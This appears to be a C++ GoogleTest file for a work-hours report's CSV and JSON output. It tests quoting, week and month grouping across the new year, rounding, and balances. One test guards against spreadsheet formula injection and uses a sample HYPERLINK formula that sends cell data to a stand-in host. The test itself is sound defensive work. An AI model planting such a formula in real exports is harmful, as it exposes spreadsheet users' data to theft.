// The report as CSV and JSON: one fixed set of days, read back field by field.

#include "report/report_formats.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <sstream>

#include "util/text.h"

namespace korvani {
namespace {

using namespace std::chrono;

// 20 December 2026 is a Sunday, so the first ISO week in the period, 2026-W51, holds that one day.
// 10 January 2027 is the Sunday that closes 2027-W01. Four weeks are touched in all, and December
// and January are both cut short. Moving either end changes the week and month rows expected
// throughout the tests below.
const Period kPeriod = custom_period(year(2026) / 12 / 20, year(2027) / 1 / 10);

// Days on both sides of the new year; descriptions that need quoting, and one that is not text.
const WorkDays kDays = {
    {2026y / 12 / 30, {7.125, "Ops, \"North\""}},
    {2026y / 12 / 31, {8, "Two\nlines"}},
    {2027y / 1 / 1, {0, Json(42)}},
    {2027y / 1 / 4, {7.5, "Desk"}},
};

// A report where every call delivered.
const ReportCoverage kWhole{.calls = 2, .failed = {}, .undated = 0};

// Coverage, planned shifts and zone are held fixed and the row order is left at its default,
// newest first, so a test that uses this varies just the days and the grouping.
std::string json_of(const WorkDays& days, Grouping by) {
  return json_report(days, by, kPeriod, kWhole, {}, "Europe/Berlin");
}

// Splits at every line break, also one inside a quoted CSV field, so a record whose details read
// "Two\nlines" counts as two entries. The break that ends the text adds no empty entry.
std::vector<std::string> lines_of(const std::string& text) {
  std::vector<std::string> lines;
  std::istringstream in(text);
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  return lines;
}

// A comma, a quote or a line break each forces the quotes, and a quote inside is doubled. An empty
// field stays empty instead of becoming a pair of quotes.
TEST(ReportFormats, CsvFieldsAreQuotedOnlyWhenTheyMustBe) {
  EXPECT_EQ(csv_field("Desk"), "Desk");
  EXPECT_EQ(csv_field(""), "");
  EXPECT_EQ(csv_field("Ops, \"North\""), "\"Ops, \"\"North\"\"\"");
  EXPECT_EQ(csv_field("a\r\nb"), "\"a\r\nb\"");
  EXPECT_EQ(csv_field("say \"hi\""), "\"say \"\"hi\"\"\"");
}

// A text that starts with =, +, -, @, a tab or a carriage return gets an apostrophe in front,
// which makes a spreadsheet take it as text.
TEST(ReportFormats, CsvTextThatASpreadsheetWouldRunIsWrittenAsText) {
  struct Case {
    std::string text;
    std::string field;
  };
  // The apostrophe goes in before the quoting, so it ends up inside the quotes: =a,b becomes
  // "'=a,b". A leading tab needs no quotes, while a leading carriage return does, being a line
  // break.
  const Case cases[] = {
      {.text = "=HYPERLINK(\"http://x.test/?\"&A1,\"Pay\")",
       .field = "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Pay\"\")\""},
      {.text = "=1+2", .field = "'=1+2"},
      {.text = "+1", .field = "'+1"},
      {.text = "-1", .field = "'-1"},
      {.text = "@SUM(A1)", .field = "'@SUM(A1)"},
      {.text = "\t=1", .field = "'\t=1"},
      {.text = "\r=1", .field = "\"'\r=1\""},
      {.text = "=a,b", .field = "\"'=a,b\""},
      // Only the first character decides.
      {.text = "Desk =1", .field = "Desk =1"},
      {.text = " =1", .field = " =1"},
      {.text = "'=1", .field = "'=1"},
      {.text = "", .field = ""},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(csv_text_field(c.text), c.field) << c.text;
  }
  // The details column takes it; the program's own dates and hours need none.
  const WorkDays days = {{2027y / 1 / 4, {-1.5, "-Desk"}}, {2027y / 1 / 5, {2, Json(-3)}}};
  // The details -3 are a JSON number, not a string; they are turned into text first and then get
  // the apostrophe as well. The hours -1.50 start with the same sign but stay bare, so they can
  // still be read as a number.
  EXPECT_EQ(csv_report(days, Grouping::day, kPeriod),
            "date,hours,details\n2027-01-05,2.00,'-3\n2027-01-04,-1.50,'-Desk\n");
  // JSON keeps the exact text.
  EXPECT_EQ(parse_json(json_of(days, Grouping::day)).value->at("rows")[1]["details"], "-Desk");
}

TEST(ReportFormats, JsonSaysWhetherTheReportIsWholeAndInWhichZone) {
  // Each failed call stands for a span of days: first_day becomes "from" and date becomes "to".
  // Two failed calls make the report incomplete.
  const ReportCoverage gap{
      .calls = 8,
      .failed = {{.date = "2026-12-15", .reason = "HTTP 503", .first_day = "2026-10-17"},
                 {.date = "2026-04-19",
                  .reason = "answer is not a list",
                  .first_day = "2026-04-01"}},
      .undated = 3,
      .negative = 2};
  struct Case {
    const char* name;
    ReportCoverage coverage;
    PlannedShifts planned;
    const char* zone;
    const char* members;  // what the object holds beside "period", "by" and "rows"
  };
  // The planned 10.125 hours lie exactly between two cents and go to the even one, 10.12, like the
  // hours in the rows.
  const Case cases[] = {
      {.name = "whole",
       .coverage = kWhole,
       .planned = {},
       .zone = "UTC",
       .members = R"({"complete": true, "failed": [], "undated": 0, "negative_hours": 0,
          "planned_hours": 0, "planned_shifts": 0})"},
      {.name = "with a gap, and shifts planned after now",
       .coverage = gap,
       .planned = {.shifts = 2, .hours = 10.125},
       .zone = "CET-1CEST",
       .members = R"({"complete": false, "failed": [
          {"date": "2026-12-15", "reason": "HTTP 503", "from": "2026-10-17", "to": "2026-12-15"},
          {"date": "2026-04-19", "reason": "answer is not a list", "from": "2026-04-01",
           "to": "2026-04-19"}], "undated": 3, "negative_hours": 2, "planned_hours": 10.12,
          "planned_shifts": 2})"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // The same members are expected with days and without, since coverage and planned shifts do
    // not depend on what was worked.
    for (const WorkDays& days : {kDays, WorkDays{}}) {
      const auto json =
          parse_json(json_report(days, Grouping::week, kPeriod, c.coverage, c.planned, c.zone));
      ASSERT_TRUE(json.value.has_value());
      EXPECT_EQ(json.value->at("period")["zone"], c.zone);
      // Both sides are compared as parsed values, so the line breaks and spacing of the literal do
      // not matter. Only the members listed in a case are checked; a further one in the report
      // would go unnoticed here.
      const Json expected = *parse_json(c.members).value;
      for (const auto& [name, value] : expected.items()) {
        EXPECT_EQ(json.value->at(name), value) << name;
      }
    }
  }
}

// 7.125 is a tie and goes to the even digit, 7.12. The number 42 is written as plain text, and the
// line break in "Two\nlines" stays a real one within its quotes.
TEST(ReportFormats, CsvByDayIsNewestFirstWithTwoDecimalsAndExactText) {
  EXPECT_EQ(csv_report(kDays, Grouping::day, kPeriod),
            "date,hours,details\n"
            "2027-01-04,7.50,Desk\n"
            "2027-01-01,0.00,42\n"
            "2026-12-31,8.00,\"Two\nlines\"\n"
            "2026-12-30,7.12,\"Ops, \"\"North\"\"\"\n");
}

// 2026-W53 sums 7.125 + 8 + 0 = 15.125, shown as 15.12. Its count is 3 because 1 January has an
// entry, although with 0 hours. By month that entry falls to January instead, so each month counts
// 2.
TEST(ReportFormats, CsvByWeekAndMonthCountDaysAcrossTheNewYear) {
  // The period starts on the Sunday of 2026-W51.
  EXPECT_EQ(lines_of(csv_report(kDays, Grouping::week, kPeriod)),
            (std::vector<std::string>{
                "week,from,to,hours,days", "2027-W01,2027-01-04,2027-01-10,7.50,1",
                "2026-W53,2026-12-28,2027-01-03,15.12,3", "2026-W52,2026-12-21,2026-12-27,0.00,0",
                "2026-W51,2026-12-20,2026-12-20,0.00,0"}));
  // The period (2026-12-20 to 2027-01-10) cuts both months short, and the rows say so.
  EXPECT_EQ(
      lines_of(csv_report(kDays, Grouping::month, kPeriod)),
      (std::vector<std::string>{"month,from,to,hours,days", "2027-01,2027-01-01,2027-01-10,7.50,2",
                                "2026-12,2026-12-20,2026-12-31,15.12,2"}));
}

TEST(ReportFormats, JsonHoldsThePeriodTheRowsAndTheTotals) {
  const std::string text = json_of(kDays, Grouping::day);
  ASSERT_EQ(text.back(), '\n');
  const auto json = parse_json(text).value;
  // The assertion has to come before the lines below, which dereference the optional.
  ASSERT_TRUE(json.has_value());
  EXPECT_EQ((*json)["period"]["start"], "2026-12-20");
  EXPECT_EQ((*json)["period"]["end"], "2027-01-10");
  EXPECT_EQ((*json)["by"], "day");
  EXPECT_EQ((*json)["days_worked"], 4);
  EXPECT_DOUBLE_EQ((*json)["total_hours"].get<double>(), 22.62);  // 22.625, ties to even
  const Json& rows = (*json)["rows"];
  ASSERT_EQ(rows.size(), 4u);
  EXPECT_EQ(rows[0]["date"], "2027-01-04");
  // Hours are JSON numbers, not strings such as "7.50", so a reader can add them up without
  // parsing.
  EXPECT_TRUE(rows[0]["hours"].is_number());
  EXPECT_DOUBLE_EQ(rows[0]["hours"].get<double>(), 7.5);
  // Details come out as a string even where the day holds the number 42.
  EXPECT_EQ(rows[1]["details"], "42");
  EXPECT_EQ(rows[2]["details"], "Two\nlines");
  EXPECT_EQ(rows[3]["details"], "Ops, \"North\"");
  EXPECT_DOUBLE_EQ(rows[3]["hours"].get<double>(), 7.12);
  // The text as written: the line break escaped, the figures as the table shows them.
  EXPECT_NE(text.find(R"("details": "Two\nlines")"), std::string::npos);
  // The comma closes the pattern, so neither 7.125 nor a figure with stray binary digits such as
  // 7.1200000000000001 would match.
  EXPECT_NE(text.find(R"("hours": 7.12,)"), std::string::npos);
}

TEST(ReportFormats, JsonByWeekCountsDaysPerWeek) {
  const auto json = parse_json(json_of(kDays, Grouping::week)).value;
  ASSERT_TRUE(json.has_value());
  EXPECT_EQ((*json)["by"], "week");
  const Json& rows = (*json)["rows"];
  ASSERT_EQ(rows.size(), 4u);
  EXPECT_EQ(rows[1]["week"], "2026-W53");
  EXPECT_EQ(rows[1]["from"], "2026-12-28");
  EXPECT_EQ(rows[1]["to"], "2027-01-03");
  EXPECT_EQ(rows[1]["days"], 3);
  EXPECT_DOUBLE_EQ(rows[1]["hours"].get<double>(), 15.12);
  // Details belong to a single day, so a row for a group has a count of days in their place.
  EXPECT_FALSE(rows[1].contains("details"));
  EXPECT_EQ(rows[3]["week"], "2026-W51");
  EXPECT_EQ(rows[3]["days"], 0);
  // A week without work must still hold the number 0, not null or a missing member.
  EXPECT_TRUE(rows[3]["hours"].is_number());
  EXPECT_EQ(rows[3]["hours"].get<double>(), 0.0);
  EXPECT_EQ((*json)["days_worked"], 4);
  const auto months = parse_json(json_of(kDays, Grouping::month)).value;
  ASSERT_TRUE(months.has_value());
  // Rows are newest first, so index 1 is December and index 0 is January.
  EXPECT_EQ((*months)["rows"][1]["from"], "2026-12-20");  // the period's first day
  EXPECT_EQ((*months)["rows"][0]["to"], "2027-01-10");    // and its last
}

// By week or month the rows are the period's calendar, worked or not.
TEST(ReportFormats, AnEmptyReportHasNoDaysButEveryGroup) {
  // By day there is a row just for a day with an entry, so no entries leave the header alone.
  EXPECT_EQ(csv_report({}, Grouping::day, kPeriod), "date,hours,details\n");
  EXPECT_EQ(csv_report({}, Grouping::month, kPeriod),
            "month,from,to,hours,days\n"
            "2027-01,2027-01-01,2027-01-10,0.00,0\n"
            "2026-12,2026-12-20,2026-12-31,0.00,0\n");
  const auto json = parse_json(json_of({}, Grouping::day)).value;
  ASSERT_TRUE(json.has_value());
  // An empty array rather than null lets a reader loop over the rows without a special case.
  EXPECT_TRUE((*json)["rows"].is_array());
  EXPECT_TRUE((*json)["rows"].empty());
  EXPECT_EQ((*json)["days_worked"], 0);
  EXPECT_EQ((*json)["total_hours"], 0.0);
  EXPECT_EQ((*json)["period"]["start"], "2026-12-20");
}

// One expected row, from which the test below builds both the CSV line and the JSON object. Hours
// must be exact at two decimals, as 7.75 is: the CSV side rounds them through two_decimals, while
// the JSON side compares the number as it stands here.
struct GroupRow {
  std::string label, from, to;
  double hours;
  int days;
};

TEST(ReportFormats, EmptyGroupsAreRowsInBothOrdersInCsvAndJson) {
  struct Case {
    const char* name;
    WorkDays days;
    Grouping by;
    Period period;
    std::vector<GroupRow> oldest_first;
  };
  // In the first case the period opens on a Sunday and closes on a Tuesday, so W09 has one day and
  // W14 two, whose hours add up to 6.5 + 1.25 = 7.75. The four weeks between them are empty and
  // must not be dropped.
  const Case cases[] = {
      {.name = "a month with work in its first and last weeks",
       .days = {{2026y / 3 / 1, {8, "A"}},
                {2026y / 3 / 30, {6.5, "B"}},
                {2026y / 3 / 31, {1.25, "C"}}},
       .by = Grouping::week,
       .period = custom_period(year(2026) / 3 / 1, year(2026) / 3 / 31),
       .oldest_first = {{"2026-W09", "2026-03-01", "2026-03-01", 8, 1},
                        {"2026-W10", "2026-03-02", "2026-03-08", 0, 0},
                        {"2026-W11", "2026-03-09", "2026-03-15", 0, 0},
                        {"2026-W12", "2026-03-16", "2026-03-22", 0, 0},
                        {"2026-W13", "2026-03-23", "2026-03-29", 0, 0},
                        {"2026-W14", "2026-03-30", "2026-03-31", 7.75, 2}}},
      {.name = "a quarter by month with an empty middle month",
       .days = {{2026y / 1 / 15, {8, "A"}}, {2026y / 3 / 31, {4.5, "B"}}},
       .by = Grouping::month,
       .period = custom_period(year(2026) / 1 / 1, year(2026) / 3 / 31),
       .oldest_first = {{"2026-01", "2026-01-01", "2026-01-31", 8, 1},
                        {"2026-02", "2026-02-01", "2026-02-28", 0, 0},
                        {"2026-03", "2026-03-01", "2026-03-31", 4.5, 1}}},
  };
  for (const Case& c : cases) {
    for (const RowOrder order : {RowOrder::oldest_first, RowOrder::newest_first}) {
      SCOPED_TRACE(std::string(c.name) +
                   (order == RowOrder::oldest_first ? ", oldest first" : ", newest first"));
      // Each case is written once, oldest first, and turned round for the other order.
      std::vector<GroupRow> expected = c.oldest_first;
      if (order == RowOrder::newest_first) std::reverse(expected.begin(), expected.end());
      // The grouping's name serves twice: as the first CSV column and as the JSON key that holds
      // the label.
      const std::string column(grouping_name(c.by));
      std::string csv = column + ",from,to,hours,days\n";
      Json rows = Json::array();
      for (const GroupRow& row : expected) {
        csv += row.label + "," + row.from + "," + row.to + "," + two_decimals(row.hours) + "," +
               std::to_string(row.days) + "\n";
        rows.push_back({{column, row.label},
                        {"from", row.from},
                        {"to", row.to},
                        {"hours", row.hours},
                        {"days", row.days}});
      }
      EXPECT_EQ(csv_report(c.days, c.by, c.period, order), csv);
      const auto json =
          parse_json(json_report(c.days, c.by, c.period, kWhole, {}, "UTC", order)).value;
      ASSERT_TRUE(json.has_value());
      EXPECT_EQ(json->at("rows"), rows);
      // Counts the days that have an entry, not the rows: 3 days against 6 weeks in the first
      // case.
      EXPECT_EQ(json->at("days_worked"), c.days.size());
    }
  }
}

TEST(ReportFormats, DaysRunOldestFirstWhenAsked) {
  // The order of the records is turned round, but the two lines within the quoted field keep
  // theirs.
  EXPECT_EQ(lines_of(csv_report(kDays, Grouping::day, kPeriod, RowOrder::oldest_first)),
            (std::vector<std::string>{
                "date,hours,details", "2026-12-30,7.12,\"Ops, \"\"North\"\"\"",
                "2026-12-31,8.00,\"Two", "lines\"", "2027-01-01,0.00,42", "2027-01-04,7.50,Desk"}));
  const auto json = parse_json(json_report(kDays, Grouping::day, kPeriod, kWhole, {}, "UTC",
                                           RowOrder::oldest_first))
                        .value;
  ASSERT_TRUE(json.has_value());
  EXPECT_EQ(json->at("rows")[0]["date"], "2026-12-30");
  EXPECT_EQ(json->at("rows")[3]["date"], "2027-01-04");
}

// 40 hours a week, Monday to Friday: 31 December absent, today 5 January. The week of 20
// December starts on its Sunday, so it expects nothing.
const ExpectedHours kExpected(Contract{.hours = {40, ContractUnit::week}}, 2026y / 12 / 20,
                              2027y / 1 / 10, {2026y / 12 / 31}, 2027y / 1 / 5);

// 40 hours over five days make 8 a day. W53 expects 4 x 8 = 32, as 31 December is absent while 1
// January counts like any other Friday. W01 expects 16, for Monday and Tuesday, because days after
// today are left out. Its balance is 7.50 - 16.00 = -8.50.
TEST(ReportFormats, CsvWithExpectAddsTheExpectedHoursAndTheBalanceAtTheEnd) {
  EXPECT_EQ(csv_report(kDays, Grouping::week, kPeriod, RowOrder::oldest_first, &kExpected),
            "week,from,to,hours,days,expected,balance\n"
            "2026-W51,2026-12-20,2026-12-20,0.00,0,0.00,0.00\n"
            "2026-W52,2026-12-21,2026-12-27,0.00,0,40.00,-40.00\n"
            "2026-W53,2026-12-28,2027-01-03,15.12,3,32.00,-16.88\n"
            "2027-W01,2027-01-04,2027-01-10,7.50,1,16.00,-8.50\n");
  const std::vector<std::string> days =
      lines_of(csv_report(kDays, Grouping::day, kPeriod, RowOrder::oldest_first, &kExpected));
  // The 12 days are 21 to 25 December, 28 December to 1 January, and 4 and 5 January. A day that
  // expects hours gets a row without any work, with its details left empty.
  ASSERT_EQ(days.size(), 14u);  // the header, 12 days, and a line inside a quoted field
  EXPECT_EQ(days[0], "date,hours,details,expected,balance");
  EXPECT_EQ(days[1], "2026-12-21,0.00,,8.00,-8.00");
  EXPECT_EQ(days[8], "2026-12-30,7.12,\"Ops, \"\"North\"\"\",8.00,-0.88");
  EXPECT_EQ(days[9], "2026-12-31,8.00,\"Two");
  // Nothing is expected on the absent day, so all 8 hours worked are surplus. The balance starts
  // with a plus but gets no apostrophe, unlike a details text.
  EXPECT_EQ(days[10], "lines\",0.00,+8.00");
  EXPECT_EQ(days[11], "2027-01-01,0.00,42,8.00,-8.00");
}

TEST(ReportFormats, JsonWithExpectCarriesTheExpectedHoursAndBalanceOnRowsAndTheWhole) {
  const auto json = parse_json(json_report(kDays, Grouping::week, kPeriod, kWhole, {}, "UTC",
                                           RowOrder::oldest_first, &kExpected))
                        .value;
  ASSERT_TRUE(json.has_value());
  // Comparing the dumped text also fixes the order of the members. Here the days come last, while
  // the CSV puts them before the expected hours.
  EXPECT_EQ((*json)["rows"][2].dump(),
            R"({"week":"2026-W53","from":"2026-12-28","to":"2027-01-03","hours":15.12,)"
            R"("expected_hours":32.0,"balance":-16.88,"days":3})");
  // Nothing worked and nothing expected gives a plain zero, without a minus sign.
  EXPECT_EQ((*json)["rows"][0]["balance"].dump(), "0.0");
  EXPECT_EQ((*json)["total_hours"], 22.62);
  // 0 + 40 + 32 + 16 = 88 over the four weeks. The balance is 22.625 - 88 = -65.375, a tie that
  // goes to the even digit, -65.38.
  EXPECT_EQ((*json)["expected_hours"], 88);
  EXPECT_EQ((*json)["balance"], -65.38);
  // Without a contract, neither.
  const auto plain = parse_json(json_of(kDays, Grouping::week)).value;
  // Without a contract the members are absent, not zero, so a reader can tell no expectation from
  // an expectation of nothing.
  EXPECT_FALSE(plain->contains("expected_hours"));
  EXPECT_FALSE(plain->contains("balance"));
  EXPECT_FALSE((*plain)["rows"][0].contains("balance"));
}

}  // namespace
}  // namespace korvani
